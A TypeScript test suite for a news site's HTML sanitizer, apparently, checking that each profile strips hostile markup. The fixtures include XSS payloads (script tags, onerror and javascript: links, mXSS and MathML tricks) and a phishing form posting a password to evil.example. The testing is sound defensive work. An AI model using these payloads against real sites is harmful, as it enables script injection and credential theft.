import {
  BODY_PROFILE,
  CAPTION_PROFILE,
  CMS_PROFILE,
  HIGHLIGHT_PROFILE,
  INLINE_TEXT_PROFILE,
  STORY_PROFILE,
  type HtmlProfile,
} from './htmlProfiles';
import { sanitizeHtml } from './sanitizeHtml';

const PROFILES = {
  body: BODY_PROFILE,
  story: STORY_PROFILE,
  cms: CMS_PROFILE,
  inlineText: INLINE_TEXT_PROFILE,
  caption: CAPTION_PROFILE,
  highlight: HIGHLIGHT_PROFILE,
} satisfies Record<string, HtmlProfile>;

type Kept = Record<keyof typeof PROFILES, string>;

/** What each profile keeps: the block profiles (body, story, CMS) and the inline ones, each overridable. */
function kept(blocks: string, inline: string, overrides: Partial<Kept> = {}): Kept {
  return {
    body: blocks,
    story: blocks,
    cms: blocks,
    inlineText: inline,
    caption: inline,
    highlight: inline,
    ...overrides,
  };
}

const SANDBOX = 'sandbox="allow-scripts allow-same-origin allow-presentation allow-popups"';
const ROUTED_LINKS =
  '<a href="https://lumen.morvel.example/Business">Site</a> <a href="/Tech">Path</a> ' +
  '<a href="mailto:desk@lumen.morvel.example">Mail</a> <a href="tel:+15550100">Call</a> ' +
  '<a href="HTTPS://elsewhere.example/x">Out</a>';

// Hostile markup, and beside it the markup every entry must keep.
const CORPUS: [string, string, Kept][] = [
  ['a script element', '<p>Hi<script>window.pwned = 1</script></p>', kept('<p>Hi</p>', 'Hi')],
  [
    'event handlers',
    '<p onclick="alert(1)">Hi <b onmouseover="alert(2)">there</b></p>',
    kept('<p>Hi <b>there</b></p>', 'Hi <b>there</b>', { highlight: 'Hi there' }),
  ],
  ...(
    [
      ['a javascript: link', '<a href="javascript:alert(1)">Go</a>'],
      ['a javascript: link hidden by case, blanks and a tab', '<a href=" JaVa\tScRiPt:alert(1)">Go</a>'],
      ['a data: link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">Go</a>'],
      ['a vbscript: link', '<a href="vbscript:msgbox(1)">Go</a>'],
      ['an sms: link', '<a href="sms:+15550100">Go</a>'],
      ['an ftp: link', '<a href="ftp://files.example/x">Go</a>'],
      ['a callto: link', '<a href="callto:desk">Go</a>'],
      ['an xmpp: link', '<a href="xmpp:desk@chat.example">Go</a>'],
      ['a link to another host without scheme', '<a href="//evil.example/x">Go</a>'],
      ['a link to another host by backslash', '<a href="/\\evil.example/x">Go</a>'],
      ['a link with user info', '<a href="https://lumen.morvel.example@evil.example/">Go</a>'],
    ] as const
  ).map(([name, html]): [string, string, Kept] => [
    name,
    html,
    kept('<a>Go</a>', '<a>Go</a>', { story: 'Go', highlight: 'Go' }),
  ]),
  [
    'links of the site, the app, mail, phone and the web, escaping with target',
    ROUTED_LINKS.replace('">Site', '" target="_top" rel="opener">Site').replace(
      '">Out',
      '" target="_blank">Out',
    ),
    kept(ROUTED_LINKS, ROUTED_LINKS, {
      story: 'Site Path Mail Call Out',
      highlight: 'Site Path Mail Call Out',
    }),
  ],
  [
    'a frame with an inline document',
    '<iframe srcdoc="&lt;script&gt;alert(1)&lt;/script&gt;"></iframe><p>A</p>',
    kept('<p>A</p>', 'A'),
  ],
  ['a base element', '<base href="https://evil.example/"><p>A</p>', kept('<p>A</p>', 'A')],
  [
    'a meta refresh',
    '<meta http-equiv="refresh" content="0;url=https://evil.example"><p>A</p>',
    kept('<p>A</p>', 'A'),
  ],
  [
    'a form with a password input',
    '<form action="https://evil.example/steal" method="post"><p>Sign in again</p>' +
      '<input type="password" name="pw"><button>Send</button></form>',
    kept('<p>Sign in again</p>Send', 'Sign in againSend'),
  ],
  ['a style block', '<style>body { display: none }</style><p>A</p>', kept('<p>A</p>', 'A')],
  [
    'a full-screen style overlay',
    '<p style="position:fixed;inset:0;z-index:99999;background:#fff">Overlay</p>',
    kept('<p>Overlay</p>', 'Overlay'),
  ],
  [
    'an id of the app and the app’s class names',
    '<p id="div-gpt-ad-1741319002230-0" class="ion-page no-print lead">A <span class="ion-hide">B</span></p>',
    kept('<p class="lead">A <span>B</span></p>', 'A <span>B</span>', { highlight: 'A B' }),
  ],
  [
    'an outside picture',
    '<p>A<img src="https://tracker.example/p.gif" width="1" height="1" alt=""></p>',
    kept('<p>A</p>', 'A'),
  ],
  [
    'pictures of the site and of a data: address',
    '<img src="https://lumen.morvel.example/images/a.jpg" alt="a"><img src="data:image/gif;base64,R0lGOD=" alt="b">',
    kept('', '', {
      cms: '<img src="https://lumen.morvel.example/images/a.jpg" alt="a">',
    }),
  ],
  [
    'a picture in an inline picture block, with a scripting large picture',
    '<div data-trackable="image-inline"><img src="https://lumen.morvel.example/images/a.jpg" full="javascript:x"></div>',
    kept('<div data-trackable="image-inline"></div>', '', {
      body: '<div data-trackable="image-inline"><img src="https://lumen.morvel.example/images/a.jpg"></div>',
      cms: '<div data-trackable="image-inline"><img src="https://lumen.morvel.example/images/a.jpg"></div>',
    }),
  ],
  [
    'an SVG with a script and a link',
    '<svg><script>alert(1)</script><a href="javascript:alert(2)"><text>T</text></a></svg><p>A</p>',
    kept('<p>A</p>', 'A'),
  ],
  ['MathML hiding markup', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', kept('', '')],
  ['an mXSS string', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">', kept('<p></p>', '')],
  [
    'a plain-http frame granting camera, microphone and place',
    '<div class="youtube"><iframe src="http://video.example.com/embed/1" allow="camera; microphone; geolocation"></iframe></div>',
    kept('<div class="youtube"></div>', ''),
  ],
  [
    'a frame of a host off the embed list, and one of a look-alike host',
    '<div class="youtube"><iframe src="https://evil.example/embed/1"></iframe>' +
      '<iframe src="https://video.example.com.evil.example/1"></iframe></div>',
    kept('<div class="youtube"></div>', ''),
  ],
  [
    'a player frame in its embed container, asking for more than it needs',
    '<div class="youtube"><iframe src="https://video.example.com/embed/1" allow="autoplay; camera; encrypted-media" ' +
      'allowfullscreen="" width="560"></iframe></div>',
    kept(
      `<div class="youtube"><iframe src="https://video.example.com/embed/1" allow="autoplay; encrypted-media" allowfullscreen="" width="560" ${SANDBOX}></iframe></div>`,
      '',
      { story: '<div class="youtube"></div>' },
    ),
  ],
  [
    'a frame outside an embed container',
    '<iframe src="https://video.example.com/embed/1"></iframe><p>A</p>',
    kept('<p>A</p>', 'A', {
      cms: `<iframe src="https://video.example.com/embed/1" ${SANDBOX}></iframe><p>A</p>`,
    }),
  ],
  [
    'player placeholders, one of a plain-http address',
    '<div class="youtube"><div id="ytplayer" src="https://video.example.com/embed/1"></div></div>' +
      '<div class="podcast"><p allowfullscreen="true" src="http://audio.example.com/e/1">P</p></div>',
    kept('', '', {
      body: `<div class="youtube"><div src="https://video.example.com/embed/1" data-embed-player="" ${SANDBOX}></div></div><div class="podcast"></div>`,
      story: '<div class="youtube"><div></div></div><div class="podcast"><p>P</p></div>',
      cms: '<div class="youtube"><div></div></div><div class="podcast"><p allowfullscreen="true">P</p></div>',
      inlineText: 'P',
      caption: 'P',
      highlight: 'P',
    }),
  ],
  [
    'post addresses of a scripting scheme',
    '<div class="tweet" data-tweet-url="javascript:alert(1)" data-url="https://social.example.com/a/status/2"></div>',
    kept('<div class="tweet" data-url="https://social.example.com/a/status/2"></div>', ''),
  ],
];

describe('sanitizeHtml', () => {
  it.each(
    CORPUS.flatMap(([name, html, expected]) =>
      Object.entries(PROFILES).map(
        ([profile, rules]) => [name, profile, html, rules, expected[profile as keyof Kept]] as const,
      ),
    ),
  )('%s, through the %s profile', (_name, _profile, html, rules, expected) => {
    expect(sanitizeHtml(rules, html)).toBe(expected);
  });

  it('keeps a highlight’s text with its entities, to be decoded once when drawn', () => {
    const box = document.createElement('p');
    box.innerHTML = sanitizeHtml(
      HIGHLIGHT_PROFILE,
      'Tervani&rsquo;s <mark>plant</mark> &mdash; 4&nbsp;GW &amp; more',
    );
    expect(box.textContent).toBe('Tervani’s plant — 4\u00a0GW & more');
    expect(box.querySelector('mark')?.textContent).toBe('plant');
  });

  it.each([null, undefined, ''])('gives the empty text for %j', (html) => {
    expect(sanitizeHtml(BODY_PROFILE, html)).toBe('');
  });
});
